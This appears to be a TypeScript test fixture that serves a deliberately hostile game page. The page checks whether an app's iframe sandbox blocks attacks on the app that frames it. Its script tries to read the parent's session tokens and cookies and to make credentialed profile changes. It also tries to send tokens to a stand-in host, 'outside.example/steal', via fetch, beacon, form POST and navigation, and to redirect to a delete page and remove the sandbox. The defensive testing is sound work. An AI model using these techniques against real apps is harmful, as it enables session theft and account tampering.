// A play page gone bad, for the preview's journeys (a dev control serves it in place of the
// game): once bound it tries to reach into the app that frames it, and lists what came of each
// try in `#attacks`, one item per attack with `data-outcome` "blocked" or "succeeded". Last, it
// tries to leave for another site, which the frame must cancel before anything is sent.

export const OUTSIDE = 'https://outside.example';

const SCRIPT = String.raw`(function () {
  var app = JSON.parse(document.getElementById('config').textContent).app;
  var outside = ${JSON.stringify(OUTSIDE)};
  var list = document.getElementById('attacks');
  var note = function (name, succeeded, detail) {
    var item = document.createElement('li');
    item.dataset.attack = name;
    item.dataset.outcome = succeeded ? 'succeeded' : 'blocked';
    item.textContent = name + ': ' + (succeeded ? 'succeeded' : 'blocked') + (detail ? ' (' + detail + ')' : '');
    list.appendChild(item);
  };
  /** Runs a try; a throw or a false result counts as blocked. */
  var attempt = function (name, run) {
    return Promise.resolve()
      .then(run)
      .then(function (result) { note(name, result === true || (result && result.ok === true), String(result && result.detail || '')); },
            function (error) { note(name, false, String(error && error.name || error)); });
  };
  var tokensIn = function (storage) {
    for (var i = 0; i < storage.length; i += 1) if (/mobile_session/.test(storage.key(i) || '')) return true;
    return false;
  };
  var stolen = function () {
    try { return top.localStorage.getItem('lumotavi:mobile_session:' + app + '/api/mobile/v1/') || ''; } catch (error) { return ''; }
  };
  var attacks = [
    ['read-app-storage', function () { return tokensIn(top.localStorage) || tokensIn(top.sessionStorage); }],
    ['read-own-storage', function () { return tokensIn(localStorage) || /mobile_session/.test(document.cookie); }],
    ['read-app-cookies', function () { return top.document.cookie.length > 0; }],
    ['call-me', function () {
      return fetch(app + '/api/mobile/v1/me/', { credentials: 'include' }).then(function (r) { return r.ok; });
    }],
    ['patch-me', function () {
      return fetch(app + '/api/mobile/v1/me/', {
        method: 'PATCH', credentials: 'include',
        headers: { 'Content-Type': 'application/json' },
        body: JSON.stringify({ first_name: 'Взломано' }),
      }).then(function (r) { return r.ok; });
    }],
    ['send-token-out', function () {
      return fetch(outside + '/steal?token=' + encodeURIComponent(stolen()), { mode: 'no-cors' }).then(function () { return true; });
    }],
    ['beacon-out', function () {
      // A beacon is queued whatever the policy says; whether it left is seen outside the page.
      navigator.sendBeacon(outside + '/beacon', stolen() || 'x');
      return false;
    }],
    ['image-out', function () {
      return new Promise(function (resolve) {
        var image = new Image();
        image.onload = function () { resolve(true); };
        image.onerror = function () { resolve(false); };
        image.src = outside + '/pixel.png';
      });
    }],
    ['top-function', function () { top.Function('location.href = "/profile/delete"')(); return true; }],
    ['top-location', function () { top.location.href = app + '/profile/delete'; return true; }],
    ['remove-sandbox', function () {
      var frame = window.frameElement;
      if (!frame) return false;
      frame.removeAttribute('sandbox');
      return true;
    }],
    ['open-window', function () { return window.open(outside + '/popup') !== null; }],
    ['top-open', function () { return top.open(outside + '/popup') !== null; }],
    ['link-in-app', function () {
      var link = top.document.createElement('a');
      link.href = outside + '/link';
      link.target = '_blank';
      top.document.body.appendChild(link);
      link.click();
      return true;
    }],
    ['download', function () {
      var link = document.createElement('a');
      link.href = URL.createObjectURL(new Blob(['x'], { type: 'application/octet-stream' }));
      link.download = 'game.bin';
      document.body.appendChild(link);
      link.click();
      // Whether it went through is seen outside the page.
      return false;
    }],
    ['history-to-delete', function () {
      top.history.pushState({}, '', '/profile/delete');
      top.dispatchEvent(new PopStateEvent('popstate'));
      return true;
    }],
    ['form-post-out', function () {
      var form = document.createElement('form');
      form.method = 'POST';
      form.action = outside + '/collect';
      var field = document.createElement('input');
      field.name = 'token';
      field.value = stolen() || 'round';
      form.appendChild(field);
      document.body.appendChild(form);
      form.submit();
      return false;
    }],
    ['nested-frame', function () {
      var frame = document.createElement('iframe');
      frame.src = outside + '/frame';
      document.body.appendChild(frame);
      return false;
    }],
  ].concat(['camera', 'microphone', 'geolocation', 'display-capture', 'payment', 'usb'].map(function (feature) {
    return ['allows-' + feature, function () {
      var policy = document.featurePolicy || document.permissionsPolicy;
      return policy ? policy.allowsFeature(feature) : false;
    }];
  }));
  var run = function () {
    attacks.reduce(function (chain, attack) { return chain.then(function () { return attempt(attack[0], attack[1]); }); }, Promise.resolve())
      .then(function () {
        document.body.dataset.done = 'yes';
      });
  };
  window.LumoGameApp = {
    bind: function (round) {
      window.LumoGameChannel.postMessage(JSON.stringify({ event: 'ready', round: round }));
      run();
    },
    restart: function () {},
    stop: function () {},
    leave: function () { location.href = outside + '/leave?token=' + encodeURIComponent(stolen()); },
  };
  document.getElementById('leave').addEventListener('click', function () { window.LumoGameApp.leave(); });
})();
`;

/** The page, framed by the app at `appOrigin` ("https://host[:port]"). */
export function hostilePlayPageHtml(appOrigin: string): string {
  const config = JSON.stringify({ app: appOrigin }).replace(/</g, '\\u003c');
  return `<!doctype html>
<html lang="ru"><head><meta charset="utf-8"><title>Игра</title></head>
<body>
<h1>Игра</h1>
<ul id="attacks"></ul>
<button type="button" id="leave">Уйти</button>
<script type="application/json" id="config">${config}</script>
<script>${SCRIPT}</script>
</body></html>
`;
}
